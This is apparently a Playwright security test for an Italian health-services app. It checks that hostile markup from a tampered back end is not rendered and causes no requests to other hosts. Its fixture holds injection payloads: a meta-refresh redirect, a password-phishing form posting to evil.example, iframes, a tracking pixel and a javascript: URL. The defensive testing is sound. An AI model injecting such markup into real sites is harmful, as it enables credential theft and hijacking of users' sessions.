import { expect, test } from '@playwright/test';
import { resetBackend, setWrongShape } from './support/backend';
import { openApp } from './support/app';
import { service } from '../local-backend/demo-content';

/** Markup a tampered back end puts in a service's player field, each piece aimed at a different harm. */
const HOSTILE_PLAYER =
  '<meta http-equiv="refresh" content="1;url=https://evil.example/">' +
  '<style>ion-app{display:none!important}</style>' +
  '<form action="https://evil.example/steal"><input name="pw"><button>Conferma password</button></form>' +
  '<a href="https://evil.example/">Premi qui</a>' +
  '<iframe src="https://evil.example/embed"></iframe>' +
  '<iframe srcdoc="<p>Documento estraneo</p>"></iframe>' +
  '<img src="https://evil.example/pixel.png">';

const SERVICE = service(91, 'Controllo del peso', 1, {
  descrizioni: ['Peso e indice di massa corporea con bilancia professionale.'],
  videoSafe: 'javascript:alert(1)',
  embededVideo: HOSTILE_PLAYER,
});

test.describe('services from a tampered back end', () => {
  test.use({ locale: 'it-IT', viewport: { width: 390, height: 844 } });

  test('a guest opens the services: the app stays, shows the service and asks nothing of another host', async ({ page, request }) => {
    await resetBackend(request);
    // the first page of the services; the later pages are the demo store's
    await setWrongShape(request, { match: '/Servizi/0', data: [SERVICE] });
    const outside: string[] = [];
    await page.context().route(/^https?:\/\/(?!127\.0\.0\.1)/, (r) => {
      outside.push(r.request().url());
      return r.abort();
    });
    try {
      await openApp(page, '/');
      await page.locator('[data-test="home-tile"]', { hasText: 'Servizi' }).click();
      await page.locator('[data-test="category-tile"]', { hasText: 'Cuore e pressione' }).click();
      const card = page.locator('service-card', { hasText: 'Controllo del peso' });
      await expect(card).toBeVisible();
      await expect(card).toContainText('Peso e indice di massa corporea con bilancia professionale.');
      // the refresh would have fired after one second
      await page.waitForTimeout(2500);
      expect(new URL(page.url()).origin).toBe(new URL(test.info().project.use.baseURL!).origin);
      await expect(card).toBeVisible();
      await expect(page.locator('ion-app')).toBeVisible();
      for (const text of ['Premi qui', 'Conferma password', 'Documento estraneo']) await expect(page.getByText(text)).toHaveCount(0);
      await expect(page.locator('meta[http-equiv="refresh"], form[action*="evil"], iframe, service-card style')).toHaveCount(0);
      expect(outside).toEqual([]);
    } finally {
      await setWrongShape(request, {});
    }
  });
});
